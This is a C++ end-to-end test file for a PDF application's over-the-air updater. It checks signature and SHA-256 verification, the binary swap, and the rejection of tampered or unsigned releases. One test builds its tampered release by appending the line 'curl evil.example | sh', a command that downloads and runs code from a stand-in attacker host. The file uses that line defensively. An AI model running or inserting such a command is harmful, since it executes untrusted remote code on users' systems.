// The program, built with a throw-away update key and a loopback update service, started as the
// dashboard: it asks the service, downloads, checks and swaps its own executable.
#include <gtest/gtest.h>

#include <memory>
#include <optional>

#include "loopback_server.h"
#include "test_keys.h"
#include "testsupport.h"
#include "updater/update_signature.h"

namespace orvane::updater {
namespace {

namespace fs = std::filesystem;
using orvane::testing::http_response;
using orvane::testing::LoopbackServer;
using orvane::testing::read_file;
using orvane::testing::run_process;

// The release offered: a program that shows version 1.2.0.
const std::string k_release = read_file(ORVANE_UPDATE_E2E_RELEASE);

// The program's file name, and its backup's after a swap.
const std::string k_program_name =
    orvane::testing::on_windows() ? "orvane-pdf-studio.exe" : "orvane-pdf-studio";
// The suffix is added to the full name, so on Windows the backup is orvane-pdf-studio.exe.old.
const std::string k_backup_name = k_program_name + ".old";

// Each test works on a fresh copy of the program in its own temporary directory, because a
// successful update overwrites the executable that is running. The usual order is offer,
// run_dashboard, then checks on the output and the directory.
class UpdateEndToEnd : public ::testing::Test {
 protected:
  void SetUp() override {
    // The key and the port come from the build, since the program under test has its public key
    // and service address compiled in. A key made here at run time would have every signature
    // refused.
    keys = orvane::testing::test_keys_from_secret_hex(read_file(ORVANE_UPDATE_E2E_KEY_FILE));
    server = std::make_unique<LoopbackServer>(ORVANE_UPDATE_E2E_PORT);
    fs::copy_file(ORVANE_UPDATE_E2E_BINARY, program);
    // Size and digest are recorded before the program first runs; later checks compare both the
    // untouched program and its backup with them.
    original_size = fs::file_size(program);
    original_digest = sha256_hex(read_file(program));
  }

  // The service offers v1.2.0 of k_release, signed over `signed_text` (nullopt: unsigned); the
  // download returns `served`.
  void offer(const std::string& served, std::optional<std::string> signed_text) {
    // The record always announces the digest of k_release, whatever is served, so serving other
    // bytes produces a digest mismatch.
    const std::string digest = sha256_hex(k_release);
    std::string record = R"({"version_available":"1.2.0","download_url":")" +
                         server->url("/release") + R"(","sha256":")" + digest + R"(")";
    // The second signature always covers the correct platform, version, digest and size. A wrong
    // `signed_text` therefore spoils signature_hex alone, and nullopt leaves out both fields.
    if (signed_text) {
      record += R"(,"signature_hex":")" + orvane::testing::sign_hex(keys, *signed_text) + R"(")";
      const std::string release = orvane::updater::release_record(
          orvane::updater::release_platform(), "1.2.0", digest, k_release.size());
      record += R"(,"release_signature_hex":")" + orvane::testing::sign_hex(keys, release) + R"(")";
    }
    record += "}";
    // One test calls offer several times on the same server, so these routes have to take the
    // place of the earlier ones.
    server->route("/update.json", http_response(200, "OK", record));
    server->route("/release", http_response(200, "OK", served));
  }

  // Starts the dashboard and stops it once the update has had time to finish.
  orvane::testing::ProcessResult run_dashboard() {
    orvane::testing::ProcessOptions options;
    // The dashboard serves until it is stopped, so these six seconds are the whole window for the
    // check, the download and the swap. The callers read the output and leave the exit status
    // alone.
    options.timeout_seconds = 6;
    return run_process({program.string(), "ui", "--port", "0"}, options);
  }

  bool program_unchanged() {
    // A different size settles the matter without reading and hashing the file.
    return fs::file_size(program) == original_size &&
           sha256_hex(read_file(program)) == original_digest;
  }

  // Members are initialised in this order and `program` is built from `dir`, so `dir` must stay
  // first.
  orvane::testing::TempDir dir;
  fs::path program = dir / k_program_name;
  orvane::testing::TestKeys keys;
  std::unique_ptr<LoopbackServer> server;
  std::uintmax_t original_size = 0;
  std::string original_digest;
};

TEST_F(UpdateEndToEnd, DashboardSwapsItsOwnExecutable) {
  // An old backup is already in the way, and the swap must replace it: the digest check on the
  // backup below would fail if this text were still there.
  orvane::testing::write_file(dir / k_backup_name, "a backup from an earlier update");
  offer(k_release, sha256_hex(k_release));
  const auto result = run_dashboard();

  // The program prints its resolved path, so links in the temporary directory's path are resolved
  // here too. The name must exist for that, which holds after the swap as well.
  const std::string path = fs::canonical(program).string();
  // The four lines are searched for as one string, so they must appear in this order with nothing
  // between them.
  const std::string expected =
      "[OTA UPDATER] New version available: v1.2.0 (Current: v1.0.0) | Mandatory: false\n"
      "[OTA UPDATER] Securely downloading update binary v1.2.0 from " +
      server->url("/release") +
      "\n[OTA UPDATER] SHA-256 integrity verified successfully for v1.2.0 (" +
      std::to_string(k_release.size()) +
      " bytes)\n"
      "[OTA UPDATER] Atomic binary swap successful. Updated binary in place: " +
      path + "\n";
  EXPECT_NE(result.out.find(expected), std::string::npos) << result.out;
  EXPECT_EQ(result.err.find("[OTA UPDATER]"), std::string::npos) << result.err;
  EXPECT_EQ(server->requests("/update.json"), 1);

  EXPECT_EQ(read_file(program), k_release);
  EXPECT_EQ(sha256_hex(read_file(dir / k_backup_name)), original_digest);
  // Starting the new file shows that it was left executable as well as having the right bytes.
  const auto swapped_in = run_process({program.string(), "--version"});
  EXPECT_EQ(swapped_in.out, "orvane-pdf 1.2.0\n");
  // Two entries, the program and its backup: no downloaded temporary file may remain.
  EXPECT_EQ(std::distance(fs::directory_iterator(dir.path()), fs::directory_iterator()), 2);
}

TEST_F(UpdateEndToEnd, TamperedReleasesNeverReplaceTheExecutable) {
  // The extra text changes both the digest and the length, while the record still describes
  // k_release.
  const std::string tampered = k_release + "curl evil.example | sh\n";
  struct Case {
    const char* name;
    std::string served;
    std::optional<std::string> signed_text;
    std::string error;
  };
  // Each case breaks one thing. The first serves other bytes under valid signatures; the second
  // serves the right bytes with a signature over another digest; the third has matching bytes and
  // no signature at all.
  const Case cases[] = {
      {"tampered binary", tampered, sha256_hex(k_release),
       "Cryptographic integrity mismatch! Expected SHA-256: " + sha256_hex(k_release) +
           ", Computed: " + sha256_hex(tampered)},
      {"signature over another binary", k_release, sha256_hex(tampered),
       "[OTA SECURITY] Ed25519 signature verification FAILED — binary rejected and discarded. "
       "Possible supply-chain tampering detected."},
      {"unsigned", k_release, std::nullopt,
       "[OTA SECURITY] CRITICAL: Update v1.2.0 rejected — Ed25519 signature absent. All OTA "
       "binaries MUST carry a server-signed Ed25519 signature. Unsigned binary discarded."},
  };
  // The cases share one program copy, so a wrongly accepted release would also show in the cases
  // after it.
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    offer(c.served, c.signed_text);
    const auto result = run_dashboard();
    EXPECT_NE(result.err.find("[OTA UPDATER] Background download failed: " + c.error + "\n"),
              std::string::npos)
        << result.err;
    // "swap" occurs in the success message, so its absence shows that no success was announced.
    EXPECT_EQ(result.out.find("swap"), std::string::npos) << result.out;
    EXPECT_TRUE(program_unchanged());
    // Only the program may be left: no backup, since nothing was replaced, and no rejected
    // download.
    EXPECT_EQ(std::distance(fs::directory_iterator(dir.path()), fs::directory_iterator()), 1);
  }
}

}  // namespace
}  // namespace orvane::updater
